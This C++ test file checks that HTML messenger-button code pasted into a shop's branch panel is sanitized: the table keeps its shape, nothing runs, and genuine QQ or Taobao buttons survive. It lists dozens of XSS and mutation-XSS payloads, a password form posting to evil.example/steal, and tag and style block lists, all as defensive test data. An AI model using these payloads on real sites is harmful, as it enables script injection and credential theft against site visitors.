// The messenger code a member pastes into the branch panel, judged by the
// page a conforming HTML parser builds around it: the panel's table keeps its
// shape, everything the code holds stays inside its own cell, nothing in it
// runs, and an ordinary messenger button keeps its link and its picture.
#include <gtest/gtest.h>

#include "ParsedPages.h"
#include "TestSupport.h"
#include "sitecontent/BranchPanel.h"
#include "store/TextHelpers.h"

namespace {

// The panel inside the home page's cell for it, with something after it.
QString pageWithCode(const QString& code)
{
    QList<BranchTexts> branches(4);
    branches[0].name = QStringLiteral("淘宝分店");
    branches[0].link = QStringLiteral("http://shop.example.test/");
    branches[0].kind = QStringLiteral("QQ");
    branches[0].contact = QStringLiteral("12345");
    branches[0].code = code;
    branches[1].code = QStringLiteral("二号");
    return QStringLiteral("<html><body><table id=\"page\"><tr><td id=\"area8\">") + BranchPanelHtml(branches) +
           QStringLiteral("</td></tr></table><p id=\"after\">之后</p></body></html>");
}

// The tags of the panel's table, each with its place among its parent's
// children, in document order.
QStringList tableShape(const ParsedPage& page, int table)
{
    QStringList shape;
    for (int i = 0; i < page.elements.size(); ++i) {
        const QString& tag = page.elements[i].tag;
        if (page.inside(i, table) &&
            IsOneOf(tag, {"table", "tbody", "thead", "tfoot", "tr", "td", "th", "caption", "colgroup", "col"}))
            shape << tag + QLatin1Char('<') + page.elements[page.elements[i].parent].tag;
    }
    return shape;
}

bool runsScript(const QString& address)
{
    // As a browser follows it: blanks and controls inside are dropped.
    QString followed;
    for (QChar c : address)
        if (c.unicode() > 0x20)
            followed += c.toLower();
    return followed.startsWith(QLatin1String("javascript:")) || followed.startsWith(QLatin1String("vbscript:")) ||
           followed.startsWith(QLatin1String("data:"));
}

struct Judged {
    QStringList faults;
    int codeCell = -1;
};

// What the parser made of the page, against the page with an empty code.
Judged judge(const ParsedPage& page, const ParsedPage& plain)
{
    Judged j;
    const int area = page.byId(QStringLiteral("area8"));
    if (area < 0 || page.children(area, QStringLiteral("table")).size() != 1) {
        j.faults << QStringLiteral("the panel is no longer the one table of its cell");
        return j;
    }
    const int table = page.children(area, QStringLiteral("table")).first();
    const int plainTable = plain.children(plain.byId(QStringLiteral("area8")), QStringLiteral("table")).first();
    if (tableShape(page, table) != tableShape(plain, plainTable))
        j.faults << QStringLiteral("the panel's table changed its shape");
    // The first branch's code cell: the fifth cell of the panel.
    QList<int> cells;
    for (int i : page.all(QStringLiteral("td")))
        if (page.inside(i, table))
            cells << i;
    if (cells.size() < 5)
        return j;
    j.codeCell = cells[4];
    // Whatever lies outside the code cell is what the empty code gives.
    QString outside, plainOutside;
    for (int i = 0; i < page.elements.size(); ++i)
        if (!page.inside(i, j.codeCell))
            outside += page.elements[i].text;
    for (const ParsedElement& e : plain.elements)
        plainOutside += e.text;
    if (outside != plainOutside)
        j.faults << QStringLiteral("text outside the code's cell: ") + outside;
    const int after = page.byId(QStringLiteral("after"));
    if (after < 0 || page.inside(after, area))
        j.faults << QStringLiteral("the page after the panel is gone");
    for (const ParsedElement& e : page.elements) {
        if (IsOneOf(e.tag, {"script", "style", "iframe", "frame", "object", "embed", "applet", "form", "input",
                               "button", "textarea", "select", "base", "meta", "link", "svg", "math", "bgsound",
                               "marquee", "video", "audio", "source"}))
            j.faults << QStringLiteral("a ") + e.tag + QStringLiteral(" element");
        for (auto a = e.attributes.begin(); a != e.attributes.end(); ++a) {
            if (a.key().startsWith(QLatin1String("on")))
                j.faults << QStringLiteral("a handler ") + a.key();
            if (IsOneOf(a.key(), {"href", "src", "action", "formaction", "background", "data", "lowsrc", "dynsrc"}) &&
                runsScript(a.value()))
                j.faults << a.key() + QStringLiteral(" runs script: ") + a.value();
            if (a.key() == QLatin1String("style")) {
                const QString style = a.value().toLower();
                for (const char* word : {"expression", "url(", "position", "behavior", "\\", "javascript", "-moz-binding",
                                         "/*"})
                    if (style.contains(QLatin1String(word)))
                        j.faults << QStringLiteral("a style with ") + QLatin1String(word) + QStringLiteral(": ") + style;
            }
        }
    }
    return j;
}

TEST(MessengerCode, NothingPastedLeavesItsCellOrRuns)
{
    const char* const codes[] = {
        // Table structure, which would close the cell or add cells and rows.
        "<td>x</td><form action=\"http://evil.example/\"><input type=\"password\"></form>",
        "</td></tr><tr><td>新行</td></tr>",
        "<tr>移到表格前</tr>",
        "<tbody><tr><td>x</td></tr></tbody>",
        "<caption>标题</caption>",
        "<col span=\"100\"><colgroup><col></colgroup>x",
        "<th>x</th><thead><tfoot>",
        "</td></tr></table><p>外面</p><table><tr><td>",
        "<table><tr><td>内表</td></tr></table>",
        // Addresses that run script.
        "<a href=\"data:text/html,<script>alert(1)</script>\">a</a>",
        "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">b</a>",
        "<a href=\"data:application/xhtml+xml,<html xmlns='http://www.w3.org/1999/xhtml'><script>alert(1)</script></html>\">c</a>",
        "<a href=\"data:image/svg+xml,<svg onload=alert(1)>\">d</a><img src=\"data:image/svg+xml,<svg onload=alert(1)>\">",
        "<a href=\" &#x64;ata:text/html,x\">e</a><a href=\"DATA:text/html,x\">f</a>",
        "<form action=\"data:text/html,x\"><button formaction=\"javascript:alert(1)\">go</button></form>",
        "<a href=\"jav&#x09;ascript:alert(1)\">g</a><a href=\"&#106;avascript:alert(1)\">h</a>",
        "<a href=\"javascript&colon;alert(1)\">i</a><img src=\"vbscript:x\">",
        "<base href=\"javascript:alert(1)//\"><meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">",
        // A password form posting elsewhere, a block over the whole page.
        ("<form action=\"http://evil.example/steal\" method=\"post\">密码<input type=\"password\" name=\"p\">"
         "<input type=\"submit\"></form>"),
        "<div style=\"position:fixed;top:0;left:0;width:100%;height:100%;background:white;z-index:99\">假页面</div>",
        "<span style=\"position : absolute; left:0\">x</span>",
        // Styles that run script.
        "<span style=\"width:expression(alert(1))\">x</span>",
        "<div style=\"background:url(javascript:alert(1))\">x</div>",
        "<div style=\"background-image:url('javas\\cript:alert(1)')\">x</div>",
        "<p style=\"color:red;x:\\65xpression(alert(1))\">x</p>",
        "<font style=\"color:/**/expression(alert(1))\">x</font>",
        "<span style=\"-moz-binding:url(http://evil.example/x.xml#x)\">x</span>",
        // Handlers, embedded and foreign content.
        "<img src=x onerror=alert(1)><a href=http://ok.example.test/ onmouseover=alert(1)>x</a>",
        "<svg><script>alert(1)</script></svg><math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
        "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe><object data=\"javascript:alert(1)\"></object>",
        "<embed src=\"javascript:alert(1)\"><applet code=x></applet><bgsound src=\"javascript:alert(1)\">",
        "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">",
        "<select><template><style></style><img src=x onerror=alert(1)></template></select>",
        "<textarea></textarea><img src=x onerror=alert(1)>",
        "<marquee onstart=alert(1)>x</marquee><video><source onerror=alert(1)></video>",
        "<a href=\"http://ok.example.test/\"<img src=x onerror=alert(1)>",
        "<<script>alert(1)//<</script>",
        "<IMG SRC=\"jav&#x0A;ascript:alert(1);\"><IMG SRC=`javascript:alert(1)`>",
        "<div/onmouseover='alert(1)'>x</div><b \"onmouseover=alert(1)\">y</b>",
        "<a href=\"http://ok.example.test/\"><table><tr><td>z",
    };
    const QStringList plainPage{pageWithCode(QString())};
    QStringList pages = plainPage;
    for (const char* code : codes)
        pages << pageWithCode(QString::fromUtf8(code));
    const QList<ParsedPage> read = ParsedPages(pages);
    ASSERT_EQ(read.size(), pages.size());
    ASSERT_TRUE(judge(read[0], read[0]).faults.isEmpty()) << judge(read[0], read[0]).faults.join(u'\n').toStdString();
    for (qsizetype i = 1; i < read.size(); ++i) {
        SCOPED_TRACE(codes[i - 1]);
        const Judged j = judge(read[i], read[0]);
        EXPECT_TRUE(j.faults.isEmpty()) << j.faults.join(u'\n').toStdString();
    }
}

TEST(MessengerCode, OrdinaryButtonsKeepTheirLinkAndPicture)
{
    const struct {
        const char* code;
        const char* link;
        const char* picture;
    } buttons[] = {
        {"<a target=\"_blank\" href=\"http://wpa.example.test/msgrd?v=3&uin=12345&site=qq&menu=yes\"><img border=\"0\" "
         "src=\"http://wpa.example.test/pa?p=2:12345:41\" alt=\"点击这里给我发消息\" title=\"点击这里给我发消息\"/></a>",
         "http://wpa.example.test/msgrd?v=3&uin=12345&site=qq&menu=yes", "http://wpa.example.test/pa?p=2:12345:41"},
        {"<a target=_blank href=\"http://amos.example.test/msg.aw?v=2&uid=shop&site=cntaobao&s=1&charset=utf-8\" >"
         "<img border=0 src=\"http://amos.example.test/online.aw?v=2&uid=shop&site=cntaobao&s=1&charset=utf-8\" "
         "alt=\"点击这里给我发消息\" /></a>",
         "http://amos.example.test/msg.aw?v=2&uid=shop&site=cntaobao&s=1&charset=utf-8",
         "http://amos.example.test/online.aw?v=2&uid=shop&site=cntaobao&s=1&charset=utf-8"},
        {"<A HREF='tencent://message/?uin=12345&Site=shop&Menu=yes'><IMG SRC='http://wpa.example.test/b.gif' "
         "WIDTH=77 HEIGHT=22 ALIGN=absmiddle></A><BR><FONT COLOR=red SIZE=2><B>在线客服</B></FONT>",
         "tencent://message/?uin=12345&Site=shop&Menu=yes", "http://wpa.example.test/b.gif"},
        {"<span style=\"color: #FF0000; font-size: 12px\"><a href=\"http://hi.example.test/chat?u=1\" "
         "target=\"_blank\" title=\"百度HI\"><img src=\"http://hi.example.test/i.png\" alt=\"HI\"></a></span>",
         "http://hi.example.test/chat?u=1", "http://hi.example.test/i.png"},
    };
    QStringList pages{pageWithCode(QString())};
    for (const auto& b : buttons)
        pages << pageWithCode(QString::fromUtf8(b.code));
    const QList<ParsedPage> read = ParsedPages(pages);
    ASSERT_EQ(read.size(), pages.size());
    for (qsizetype i = 1; i < read.size(); ++i) {
        const auto& b = buttons[i - 1];
        SCOPED_TRACE(b.code);
        const ParsedPage& page = read[i];
        const Judged j = judge(page, read[0]);
        EXPECT_TRUE(j.faults.isEmpty()) << j.faults.join(u'\n').toStdString();
        ASSERT_GE(j.codeCell, 0);
        // The link in the code's cell holds the picture, both as pasted.
        bool found = false;
        for (int a : page.all(QStringLiteral("a"))) {
            if (!page.inside(a, j.codeCell) || page.elements[a].attributes.value("href") != QString::fromUtf8(b.link))
                continue;
            for (int img : page.all(QStringLiteral("img")))
                found = found || (page.inside(img, a) &&
                                  page.elements[img].attributes.value("src") == QString::fromUtf8(b.picture));
        }
        EXPECT_TRUE(found);
    }
    // The words and the colour of the third button stay.
    const ParsedPage& third = read[3];
    ASSERT_FALSE(third.all(QStringLiteral("font")).isEmpty());
    EXPECT_EQ(third.elements[third.all(QStringLiteral("font")).first()].attributes.value("color"), "red");
    EXPECT_TRUE(third.textOf(0).contains(QStringLiteral("在线客服")));
    // The fourth keeps its colour style.
    ASSERT_FALSE(read[4].all(QStringLiteral("span")).isEmpty());
    bool coloured = false;
    for (int s : read[4].all(QStringLiteral("span")))
        coloured = coloured || read[4].elements[s].attributes.value("style").contains(QLatin1String("#FF0000"));
    EXPECT_TRUE(coloured);
}

}  // namespace
